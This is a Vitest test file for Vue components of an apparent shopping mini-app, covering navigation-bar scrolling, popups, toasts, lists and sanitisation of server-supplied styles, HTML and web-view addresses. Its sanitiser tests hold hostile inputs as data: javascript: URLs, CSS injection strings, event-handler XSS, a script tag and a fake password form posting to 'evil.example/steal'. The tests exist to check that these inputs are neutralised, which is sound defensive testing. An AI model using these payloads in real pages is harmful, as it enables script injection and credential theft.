import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { createPinia, setActivePinia } from 'pinia'
import { defineComponent, h, nextTick, ref, type Ref } from 'vue'

const stack = vi.hoisted(() => ({ count: 1, reLaunch: vi.fn(async () => ({ ok: true, errMsg: '' })), navigateBack: vi.fn(async () => ({ ok: true, errMsg: '' })) }))
vi.mock('@/platform/stack', async (original) => ({
  ...(await original<typeof import('@/platform/stack')>()),
  getCurrentPages: () => Array.from({ length: stack.count }, () => ({ route: 'pages/x', data: {}, options: {} })),
  reLaunch: stack.reLaunch,
  navigateBack: stack.navigateBack,
}))

import CuCustom from '@/components/CuCustom.vue'
import BtPop from '@/components/BtPop.vue'
import KpToast from '@/components/KpToast.vue'
import DataList from '@/components/DataList.vue'
import Empty from '@/components/Empty.vue'
import TPopup from '@/components/TPopup.vue'
import RichText from '@/components/RichText.vue'
import { emit, listenerCount } from '@/platform/events'
import { PAGE_KEY } from '@/platform/page'
import { webAddress } from '@/common/web-address'
import { cssUrl, linearGradient } from '@/common/style'
import { FakeObserver } from '../../fixtures/fake-observer'
import { useInView } from '@/common/in-view'

beforeEach(() => {
  setActivePinia(createPinia())
  stack.count = 1
  stack.reLaunch.mockClear()
  stack.navigateBack.mockClear()
})
afterEach(() => vi.useRealTimers())

describe('cu-custom', () => {
  it('turns solid past 45 px of scroll with a title and back again, and stops listening when removed', async () => {
    const bar = mount(CuCustom, { props: { title: '商品详情', bgColor: 'bg-none' } })
    const form = () => bar.find('.cu-bar').attributes('data-form')
    expect(form()).toBe('initial')
    emit('onPageScroll', 45)
    await nextTick()
    expect(form()).toBe('white')
    emit('onPageScroll', 46)
    await nextTick()
    expect([form(), bar.find('.cu-bar').classes()]).toEqual(['black', expect.arrayContaining(['cu-bar--solid'])])
    expect(document.documentElement.dataset.topBarText).toBe('#000000')
    emit('onPageScroll', 30)
    await nextTick()
    expect(document.documentElement.dataset.topBarText).toBe('#ffffff')
    bar.unmount()
    expect(listenerCount('onPageScroll')).toBe(0)
  })

  it('changes form, and the top bar, only as the offset crosses 45 px either way', async () => {
    const log: Array<{ op: string }> = []
    ;(window as unknown as { __platformTest: unknown }).__platformTest = { switches: {}, log }
    const bar = mount(CuCustom, { props: { title: '商品详情' } })
    const forms: string[] = []
    for (const offset of [0, 10, 44, 45, 46, 80, 300, 46, 45, 20, 0]) {
      emit('onPageScroll', offset)
      await nextTick()
      forms.push(bar.find('.cu-bar').attributes('data-form')!)
    }
    expect(forms).toEqual(['white', 'white', 'white', 'white', 'black', 'black', 'black', 'black', 'white', 'white', 'white'])
    expect(log.filter((c) => c.op === 'setNavigationBarColor')).toHaveLength(3)
    bar.unmount()
    delete (window as unknown as { __platformTest?: unknown }).__platformTest
  })

  it('on a page hidden under the stack ignores the shown page scrolling', async () => {
    const hiddenPage = { shown: false, hooks: { load: [], show: [], hide: [], unload: [], reachBottom: [], pageScroll: [], share: [] } }
    const bar = mount(CuCustom, { props: { title: '商品详情' }, global: { provide: { [PAGE_KEY as symbol]: hiddenPage } } })
    emit('onPageScroll', 100)
    await nextTick()
    expect(bar.find('.cu-bar').attributes('data-form')).toBe('initial')
    bar.unmount()
  })

  it('follows the scrollTop property without a title', async () => {
    const bar = mount(CuCustom, { props: { scrollTop: 0 } })
    await bar.setProps({ scrollTop: 80 })
    expect(bar.find('.cu-bar').attributes('data-form')).toBe('black')
    expect(listenerCount('onPageScroll')).toBe(0)
  })

  it('relaunches the entry page from a lone page and goes back otherwise', async () => {
    const alone = mount(CuCustom, { props: { isBack: true } })
    expect(alone.emitted('isBack')).toEqual([[false]])
    await alone.find('.cu-bar-back').trigger('click')
    expect(stack.reLaunch).toHaveBeenCalledWith('/pages/index/index')
    stack.count = 3
    const deep = mount(CuCustom, { props: { isBack: 'true' } })
    await deep.find('.cu-bar-back').trigger('click')
    expect(stack.navigateBack).toHaveBeenCalledTimes(1)
  })

  it('takes its own room in either form, unless it lies over the page picture', () => {
    const room = (props: Record<string, unknown>) => (mount(CuCustom, { props }).find('.cu-custom').element as HTMLElement).style.height
    expect([room({ isCustom: true }), room({ isCustom: false }), room({ isCustom: false, overlay: true })]).toEqual(['45px', '45px', ''])
  })

  it('takes only checked style values: the picture, then the style object', () => {
    const bar = mount(CuCustom, {
      props: { bgImage: 'media/a".png', bgColorString: { backgroundImage: linearGradient(90, '#fff', '#000') } },
    })
    const style = bar.find('.cu-bar').attributes('style') ?? ''
    expect(style).toContain('background-image: linear-gradient(90deg, rgb(255, 255, 255), rgb(0, 0, 0))')
    expect(mount(CuCustom, { props: { bgColorString: 'background:url(javascript:x)' } }).find('.cu-bar').attributes('style')).not.toContain('javascript')
  })
})

describe('style values from the server', () => {
  it.each([
    [[90, '#ff0000', '#00ff00'], 'linear-gradient(90deg, #ff0000, #00ff00)'],
    [['45', 'rgb(1, 2, 3)', 'red'], 'linear-gradient(45deg, rgb(1, 2, 3), red)'],
    [['x', '#fff', '#000'], undefined],
    [[90, '#fff', 'red;background:url(x)'], undefined],
    [[90, '#fff'], undefined],
  ])('gradient %o is %s', (args, result) => {
    expect(linearGradient(...(args as [unknown, ...unknown[]]))).toBe(result)
  })

  it.each([
    ['media/a.png', 'url("https://mall.test/media/a.png")'],
    ['/static/images/default-image.png', 'url("/static/images/default-image.png")'],
    ['javascript:alert(1)', 'url("https://mall.test/javascript:alert(1)")'],
    ['https://x.example/a") , url(evil', 'url("https://x.example/a\\22 ) , url(evil")'],
    ['', undefined],
  ])('picture %s is %s', (path, result) => {
    expect(cssUrl(path)).toBe(result)
  })
})

describe('btPop', () => {
  it('slides in 50 ms after opening and is removed 300 ms after closing; opening again cancels the removal', async () => {
    vi.useFakeTimers()
    const sheet = mount(BtPop, { slots: { content: '<p class="body">x</p>' } })
    const vm = sheet.vm as unknown as { open: () => Promise<void>; close: () => Promise<void>; isShow: boolean; animation: boolean }
    await vm.open()
    expect([vm.isShow, vm.animation]).toEqual([true, false])
    await vi.advanceTimersByTimeAsync(50)
    expect(vm.animation).toBe(true)
    await vm.close()
    expect(sheet.emitted('closeChange')).toHaveLength(1)
    await vi.advanceTimersByTimeAsync(100)
    await vm.open()
    await vi.advanceTimersByTimeAsync(400)
    expect([vm.isShow, vm.animation]).toEqual([true, true])
  })

  it('keeps room above its foot bar in a run-time length', async () => {
    const sheet = mount(BtPop, { slots: { content: '<p>正文</p>' } })
    await (sheet.vm as unknown as { open: () => Promise<void> }).open()
    await nextTick()
    expect((sheet.find('.bt-pop-sheet').element as HTMLElement).style.paddingBottom).toBe('calc(calc(130 * var(--rpx)) + 0px)')
  })

  it('has no foot bar or button when isFoot is false', () => {
    const sheet = mount(BtPop, { props: { isFoot: false, isBtn: true } })
    ;(sheet.vm as unknown as { isShow: boolean }).isShow = true
    return nextTick().then(() => expect(sheet.find('.bt-pop-button').exists()).toBe(false))
  })
})

describe('kp-toast', () => {
  it('keeps a given timeout for later calls', async () => {
    vi.useFakeTimers()
    const toast = mount(KpToast)
    const vm = toast.vm as unknown as { show: (o: object) => void; isShow: boolean; content: string }
    vm.show({ type: 'warn', content: '库存不足', timeout: 1000 })
    await vi.advanceTimersByTimeAsync(999)
    expect(vm.isShow).toBe(true)
    await vi.advanceTimersByTimeAsync(1)
    expect([vm.isShow, vm.content]).toEqual([false, ''])
    vm.show({ content: 'again' })
    await vi.advanceTimersByTimeAsync(1000)
    expect(vm.isShow).toBe(false)
  })
})

describe('list frame and empty state', () => {
  it.each([
    [{ isEmpty: true, empty: '/static/images/empty-4.png' }, true, true, null],
    [{ isEmpty: false, isLoad: false }, false, false, 'is-loading'],
    [{ isEmpty: false, isLoad: true }, false, false, 'is-end'],
  ] as Array<[{ isEmpty: boolean; isLoad?: boolean; empty?: string }, boolean, boolean, string | null]>)('%o', (props, picture, emptyText, mark) => {
    const list = mount(DataList, { props, slots: { list: '<i class="row"></i>' } })
    expect(list.find('.empty-picture').exists()).toBe(picture)
    expect(list.find('.empty-text').exists()).toBe(emptyText)
    expect(list.find('.row').exists()).toBe(true)
    const found = list.find('.data-list-mark')
    expect(found.exists() ? found.classes().find((c) => c.startsWith('is-')) : null).toBe(mark)
  })

  it('follows whether an element is seen, also one that comes after its condition, and stops with the component', async () => {
    FakeObserver.all = []
    vi.stubGlobal('IntersectionObserver', FakeObserver)
    try {
      const shown = ref(false)
      const flags: Array<Ref<boolean>> = []
      const Mark = defineComponent(() => {
        const el = ref<HTMLElement | null>(null)
        flags.push(useInView(el))
        return () => h('div', shown.value ? [h('i', { ref: el })] : [])
      })
      const mark = mount(Mark)
      const seen = flags[0]
      shown.value = true
      await nextTick()
      const el = mark.find('i').element
      expect(seen.value).toBe(false)
      expect(FakeObserver.tell(el, true)).toBe(true)
      expect(seen.value).toBe(true)
      FakeObserver.tell(el, false)
      expect(seen.value).toBe(false)
      mark.unmount()
      expect(FakeObserver.all.every((o) => o.targets.size === 0)).toBe(true)
    } finally {
      vi.unstubAllGlobals()
    }
  })

  it('asks for the spinner picture only once the loading mark comes near, and keeps it', async () => {
    FakeObserver.all = []
    vi.stubGlobal('IntersectionObserver', FakeObserver)
    try {
      const list = mount(DataList, { props: { isLoad: false } })
      await nextTick()
      const near = () => list.find('.data-list-spinner').classes('is-near')
      expect(near()).toBe(false)
      expect(FakeObserver.tell(list.find('.data-list-mark').element, true)).toBe(true)
      await nextTick()
      expect(near()).toBe(true)
      expect(FakeObserver.all.every((o) => o.targets.size === 0)).toBe(true)
    } finally {
      vi.unstubAllGlobals()
    }
  })

  it('shows only the text without a picture', () => {
    const empty = mount(Empty, { props: { isEmpty: true } })
    expect(empty.find('img').exists()).toBe(false)
    expect(empty.text()).toBe('这里空空如也～')
  })

  it.each([
    ['480rpx', 'calc(480 * var(--rpx))'],
    ['600upx', 'calc(600 * var(--rpx))'],
    ['80%', '80%'],
    ['calc(100% - 40rpx)', 'calc(100% - calc(40 * var(--rpx)))'],
    ['20em', '20em'],
    ['auto', 'auto'],
    ['wide', '70%'],
    ['300;color:red', '70%'],
  ])('tpopup width %s is drawn as %s', (width, drawn) => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined)
    const popup = mount(TPopup, { props: { show: true, width } })
    expect((popup.find('.tpopup').element as HTMLElement).style.width).toBe(drawn)
  })

  it('tpopup without the cross can only be hidden by its parent', async () => {
    const popup = mount(TPopup, { props: { show: true, title: '提现规则' } })
    expect(popup.find('.tpopup-close').exists()).toBe(false)
    const closable = mount(TPopup, { props: { show: true, close: true } })
    await closable.find('.tpopup-close').trigger('click')
    expect(closable.emitted('update:show')).toEqual([[false]])
  })
})

describe('rich text and the web view', () => {
  it('sanitises server HTML and opens links outside', async () => {
    const rich = mount(RichText, { props: { html: '<p onclick="x()">好茶<img src="a.png" onerror="x()"><script>x()</script><a href="https://e.example/">链接</a></p>' } })
    await vi.waitFor(() => expect(rich.html()).toContain('好茶'))
    const html = rich.find('.rich-text').html()
    expect(html).not.toMatch(/onclick|onerror|<script/)
    expect(html).toContain('target="_blank"')
    expect(html).toContain('rel="noopener noreferrer"')
  })

  it('removes forms and overlays but keeps the formatting of a goods description', async () => {
    const description = [
      '<p style="text-align: center; color: #e54d42; font-size: 16px;"><strong>春季新茶</strong> 限时特惠</p>',
      '<p style="margin: 10px 0; padding-left: 8px;"><img class="timg" src="media/goods/album/g-01-2.png" style="width: 100%;"></p>',
      '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff;">恭喜中奖</div>',
      '<p style="position: absolute; top: 0; margin-top: -200px; color: #333;">浮层</p>',
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>',
      '<table style="width: 100%;"><tr><td style="text-align: right;">产地</td><td>云南</td></tr></table>',
    ].join('')
    const rich = mount(RichText, { props: { html: description } })
    await vi.waitFor(() => expect(rich.html()).toContain('春季新茶'))
    const box = rich.find('.rich-text').element as HTMLElement
    expect(box.querySelector('form, input, button')).toBeNull()
    expect(box.textContent).not.toContain('登录')
    const styles = [...box.querySelectorAll<HTMLElement>('[style]')].map((el) => el.getAttribute('style') ?? '')
    expect(styles.join(';')).not.toMatch(/position|margin-top: -/)
    const title = box.querySelector('p') as HTMLElement
    expect(title.style.textAlign).toBe('center')
    expect(title.style.color).toBe('rgb(229, 77, 66)')
    expect(box.querySelector('img')?.style.width).toBe('100%')
    expect((box.querySelectorAll('p')[1] as HTMLElement).style.margin).toBe('10px 0px')
    expect(box.querySelector('td')?.style.textAlign).toBe('right')
    // The overlays stay, in the text flow, as the text they hold.
    expect(box.textContent).toContain('恭喜中奖')
  })

  it.each([
    ['https://www.example.com/a?b=1', 'https://www.example.com/a?b=1'],
    ['http://www.example.com', 'http://www.example.com/'],
    ['javascript:alert("http")', ''],
    ['data:text/html,http', ''],
    ['shop/detail?x=http', ''],
    [undefined, ''],
  ])('the web view loads %o as %o', (stored, loaded) => {
    expect(webAddress(stored)).toBe(loaded)
  })
})
